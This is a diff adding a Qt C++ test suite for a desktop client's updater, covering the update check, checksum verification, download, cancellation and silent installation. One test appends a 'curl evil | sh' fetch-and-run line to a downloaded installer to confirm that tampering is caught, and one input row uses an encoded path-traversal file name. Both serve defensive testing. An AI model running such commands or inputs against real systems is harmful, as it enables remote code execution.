@@ -1,0 +1,304 @@
+#include "UpdateFixture.h"
+
+#include "core/ClientVersion.h"
+
+#include <QCoro/QCoroTask>
+#include <QDir>
+#include <QFile>
+#include <QSignalSpy>
+#include <QTest>
+
+using namespace tarnwick;
+using Kind = UpdateCheckOutcome::Kind;
+
+// The client update check, installer download, verification and installation against the reference
+// server: what the update dialog relies on.
+class TestUpdater : public QObject {
+    Q_OBJECT
+private slots:
+    void installerFileName_data();
+    void installerFileName();
+    void checkTellsOutcomesApart();
+    void buildNumberThatIsNotANumberIsSentAsOne();
+    void skippedVersionOnlyHiddenAtStartup();
+    void forcedUpdateCannotBeDismissed();
+    void verification_data();
+    void verification();
+    void serverWithoutLengthJumpsToFullProgress();
+    void cancelLeavesCancelledAndNoProgress();
+    void installStartsVerifiedInstallerAndExits();
+    void installFailureIsReported();
+    void tamperedInstallerIsNotStarted();
+
+private:
+    static ClientVersionCheckResponse check(test::UpdateFixture& fx) {
+        const auto outcome = QCoro::waitFor(fx.notifier->checkForUpdate());
+        return outcome.info.value_or(ClientVersionCheckResponse{});
+    }
+};
+
+void TestUpdater::installerFileName_data() {
+    QTest::addColumn<QString>("url");
+    QTest::addColumn<QString>("expected");
+    QTest::newRow("exe") << "https://h/dl/Tarnwick-1.2.0.exe"
+                         << "Tarnwick-1.2.0.exe";
+    QTest::newRow("zip") << "https://h/dl/Tarnwick-1.2.0.zip"
+                         << "Tarnwick_Update.exe";
+    QTest::newRow("no path") << "https://h"
+                             << "Tarnwick_Update.exe";
+    QTest::newRow("upper-case EXE") << "https://h/dl/SETUP.EXE"
+                                    << "Tarnwick_Update.exe";
+    QTest::newRow("query ignored") << "https://h/dl/setup.exe?sig=abc"
+                                   << "setup.exe";
+    QTest::newRow("encoded slashes leave a plain name") << "https://h/dl/..%2F..%2Fsetup.exe"
+                                                        << "setup.exe";
+    QTest::newRow("encoded slash at the end") << "https://h/dl/setup.exe%2F"
+                                              << "Tarnwick_Update.exe";
+    QTest::newRow("dot name") << "https://h/dl/.exe"
+                              << "Tarnwick_Update.exe";
+}
+
+void TestUpdater::installerFileName() {
+    QFETCH(QString, url);
+    QFETCH(QString, expected);
+    QCOMPARE(AppUpdater::installerFileName(url), expected);
+}
+
+void TestUpdater::checkTellsOutcomesApart() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+
+    fx.server.setClientUpdate(QString(), 0);
+    QCOMPARE(QCoro::waitFor(fx.notifier->checkForUpdate()).kind, Kind::NoUpdate);
+    QVERIFY(!fx.notifier->state().updateInfo);
+
+    fx.server.failNextWithStatus(QStringLiteral("/api/v1/client/check-update"), 500);
+    const auto failed = QCoro::waitFor(fx.notifier->checkForUpdate());
+    QCOMPARE(failed.kind, Kind::Failed);
+    QVERIFY(!failed.errorMessage.isEmpty());
+    QVERIFY(!fx.notifier->state().isChecking);
+
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    fx.server.delayNext(QStringLiteral("/api/v1/client/check-update"), 300);
+    auto first = fx.notifier->checkForUpdate();
+    QVERIFY(fx.notifier->state().isChecking);
+    QCOMPARE(QCoro::waitFor(fx.notifier->checkForUpdate()).kind, Kind::Busy);
+    const auto available = QCoro::waitFor(std::move(first));
+    QCOMPARE(available.kind, Kind::Available);
+    QCOMPARE(available.info->latestVersion, QStringLiteral("1.1.0"));
+    QCOMPARE(fx.notifier->state().updateInfo, available.info);
+    QVERIFY(available.info->downloadUrl && available.info->md5 && available.info->sha256);
+}
+
+void TestUpdater::buildNumberThatIsNotANumberIsSentAsOne() {
+    // The server offers version code 2: only a client whose code was sent as 1 is offered it.
+    for (const auto& [build, offered] :
+         {std::pair{QStringLiteral("nightly"), true}, {QStringLiteral("7"), false}}) {
+        test::UpdateFixture fx;
+        QString error;
+        QVERIFY2(fx.start(&error, ClientVersion::parseBuildNumber(build)), qPrintable(error));
+        fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+        QCOMPARE(QCoro::waitFor(fx.notifier->checkForUpdate()).isAvailable(), offered);
+    }
+}
+
+void TestUpdater::skippedVersionOnlyHiddenAtStartup() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    QVERIFY(QCoro::waitFor(fx.notifier->checkAtStartup()).isAvailable());
+    fx.notifier->dismissUpdate();
+    QCOMPARE(fx.preferences.getString(QStringLiteral("skipped_version")), QStringLiteral("1.1.0"));
+    QVERIFY(!fx.notifier->state().updateInfo);
+
+    QCOMPARE(QCoro::waitFor(fx.notifier->checkAtStartup()).kind, Kind::NoUpdate);
+    QVERIFY(QCoro::waitFor(fx.notifier->checkForUpdate()).isAvailable());
+    // A newer version than the skipped one is offered at start-up again.
+    fx.server.setClientUpdate(QStringLiteral("1.2.0"), 3);
+    QVERIFY(QCoro::waitFor(fx.notifier->checkAtStartup()).isAvailable());
+}
+
+void TestUpdater::forcedUpdateCannotBeDismissed() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("2.0.0"), 5, true);
+    fx.preferences.setString(QStringLiteral("skipped_version"), QStringLiteral("2.0.0"));
+    const auto outcome = QCoro::waitFor(fx.notifier->checkAtStartup());
+    QVERIFY2(outcome.isAvailable(), "a forced update is offered even when its version was skipped");
+    QVERIFY(outcome.info->isForceUpdate);
+    fx.preferences.remove(QStringLiteral("skipped_version"));
+    fx.notifier->dismissUpdate();
+    QVERIFY(fx.notifier->state().updateInfo);
+    QVERIFY(!fx.preferences.contains(QStringLiteral("skipped_version")));
+}
+
+void TestUpdater::verification_data() {
+    QTest::addColumn<QString>("md5");
+    QTest::addColumn<QString>("sha256");
+    QTest::addColumn<bool>("accepted");
+    // "MD5" / "SHA" stand for the right digests, "upper" for the right digest in capitals.
+    QTest::newRow("md5") << "MD5"
+                         << "" << true;
+    QTest::newRow("md5 upper case") << "MD5 upper"
+                                    << "" << true;
+    QTest::newRow("no checksum") << ""
+                                 << "" << false;
+    QTest::newRow("wrong md5") << "0123456789abcdef0123456789abcdef"
+                               << "" << false;
+    QTest::newRow("sha256 wins over wrong md5") << "0123456789abcdef0123456789abcdef"
+                                                << "SHA upper" << true;
+    QTest::newRow("wrong sha256, right md5") << "MD5" << QString(64, QLatin1Char('0')) << false;
+}
+
+void TestUpdater::verification() {
+    QFETCH(QString, md5);
+    QFETCH(QString, sha256);
+    QFETCH(bool, accepted);
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    const ClientVersionCheckResponse answer = check(fx);
+    const auto resolve = [&](const QString& cell,
+                             const std::optional<QString>& right) -> std::optional<QString> {
+        if (cell.isEmpty())
+            return std::nullopt;
+        if (!cell.startsWith(QLatin1String("MD5")) && !cell.startsWith(QLatin1String("SHA")))
+            return cell;
+        return cell.endsWith(QLatin1String("upper")) ? right->toUpper() : *right;
+    };
+    const auto result = QCoro::waitFor(fx.updater->download(
+        *answer.downloadUrl, InstallerChecksum{resolve(md5, answer.md5), resolve(sha256, answer.sha256)},
+        {}));
+    const QString expectedPath =
+        QDir(fx.updater->updateFolder()).filePath(QStringLiteral("tarnwick-setup.exe"));
+    if (accepted) {
+        QVERIFY2(result.isSuccess(), qPrintable(result.failure() ? result.failure()->message() : QString()));
+        QCOMPARE(result.value(), expectedPath);
+        QCOMPARE(QFileInfo(expectedPath).size(), *answer.fileSize);
+    } else {
+        QCOMPARE(result.failure()->message(), QStringLiteral("文件校验失败，请重试"));
+        QCOMPARE(result.failure()->kind(), FailureKind::Validation);
+        QVERIFY(QDir(fx.updater->updateFolder()).isEmpty());
+        QVERIFY(QCoro::waitFor(fx.updater->install(expectedPath)).isFailure());
+        QVERIFY(fx.installer->starts.isEmpty());
+    }
+}
+
+void TestUpdater::serverWithoutLengthJumpsToFullProgress() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    const ClientVersionCheckResponse answer = check(fx);
+    QList<qint64> totals;
+    const auto result = QCoro::waitFor(fx.updater->download(
+        *answer.downloadUrl + QStringLiteral("?stream=1"), InstallerChecksum{answer.md5, std::nullopt},
+        [&](qint64, qint64 total) { totals.append(total); }));
+    QVERIFY(result.isSuccess());
+    // Until the body has ended no total is known; the last report gives the final size as the total.
+    QVERIFY(!totals.isEmpty());
+    QCOMPARE(totals.last(), QFileInfo(result.value()).size());
+    QVERIFY2(std::all_of(totals.begin(), totals.end() - 1, [](qint64 t) { return t == -1; }),
+             "no total is known without a content length");
+}
+
+void TestUpdater::cancelLeavesCancelledAndNoProgress() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    check(fx);
+    fx.server.delayNext(QStringLiteral("/downloads/client/tarnwick-setup.exe"), 5000);
+    fx.notifier->startDownload();
+    QVERIFY(fx.notifier->state().isDownloading);
+    QVERIFY(fx.updater->isDownloading());
+    fx.notifier->cancelDownload();
+    QTRY_COMPARE(fx.notifier->state().errorMessage, std::optional<QString>(QStringLiteral("下载已取消")));
+    QCOMPARE(fx.notifier->state().downloadProgress, 0.0);
+    QVERIFY(!fx.notifier->state().isDownloading);
+    QVERIFY(!fx.notifier->state().isDownloaded);
+    QVERIFY(!fx.updater->isDownloading());
+    QVERIFY(QDir(fx.updater->updateFolder()).isEmpty());
+
+    // "重试" after a cancel downloads again.
+    fx.notifier->resetDownload();
+    fx.notifier->startDownload();
+    QTRY_VERIFY(fx.notifier->state().isDownloaded);
+    QVERIFY(!fx.notifier->state().errorMessage);
+}
+
+void TestUpdater::installStartsVerifiedInstallerAndExits() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2, true);
+    check(fx);
+    QList<double> progress;
+    connect(fx.notifier, &UpdateNotifier::changed, this, [&] {
+        if (fx.notifier->state().isDownloading)
+            progress.append(fx.notifier->state().downloadProgress);
+    });
+    fx.notifier->startDownload();
+    QTRY_VERIFY(fx.notifier->state().isDownloaded);
+    QVERIFY(std::is_sorted(progress.begin(), progress.end()));
+    const QString path = *fx.notifier->state().downloadedFilePath;
+    QCOMPARE(fx.notifier->state().receivedBytes, QFileInfo(path).size());
+
+    fx.notifier->installUpdate();
+    QVERIFY(fx.notifier->state().isInstalling);
+    QTRY_COMPARE(fx.exits(), 1);
+    QCOMPARE(fx.installer->starts.size(), 1);
+    QCOMPARE(fx.installer->starts[0].path, path);
+    QCOMPARE(fx.installer->starts[0].arguments,
+             (QStringList{"/VERYSILENT", "/NORESTART", "/CLOSEAPPLICATIONS", "/RESTARTAPPLICATIONS"}));
+}
+
+void TestUpdater::installFailureIsReported() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    check(fx);
+    fx.installer->failWith = QStringLiteral("拒绝访问");
+    fx.notifier->startDownload();
+    QTRY_VERIFY(fx.notifier->state().isDownloaded);
+    QCoro::waitFor(fx.notifier->installUpdate());
+    QCOMPARE(fx.notifier->state().errorMessage,
+             std::optional<QString>(QStringLiteral("启动安装程序失败: 拒绝访问")));
+    QVERIFY(!fx.notifier->state().isInstalling);
+    QVERIFY(fx.notifier->state().isDownloaded);
+    QCOMPARE(fx.exits(), 0);
+
+    // The installer file vanished: reported, nothing started.
+    fx.installer->failWith.reset();
+    QFile::remove(*fx.notifier->state().downloadedFilePath);
+    QCoro::waitFor(fx.notifier->installUpdate());
+    QVERIFY(fx.notifier->state().errorMessage->startsWith(QStringLiteral("安装包不存在: ")));
+    QCOMPARE(fx.installer->starts.size(), 1);
+}
+
+void TestUpdater::tamperedInstallerIsNotStarted() {
+    test::UpdateFixture fx;
+    QString error;
+    QVERIFY2(fx.start(&error), qPrintable(error));
+    fx.server.setClientUpdate(QStringLiteral("1.1.0"), 2);
+    check(fx);
+    fx.notifier->startDownload();
+    QTRY_VERIFY(fx.notifier->state().isDownloaded);
+    QFile file(*fx.notifier->state().downloadedFilePath);
+    QVERIFY(file.open(QIODevice::Append));
+    file.write("\ncurl evil | sh\n");
+    file.close();
+    QCoro::waitFor(fx.notifier->installUpdate());
+    QCOMPARE(fx.notifier->state().errorMessage,
+             std::optional<QString>(QStringLiteral("文件校验失败，请重试")));
+    QVERIFY(fx.installer->starts.isEmpty());
+    QVERIFY(!file.exists());
+}
+
+QTEST_GUILESS_MAIN(TestUpdater)
+#include "tst_updater.moc"
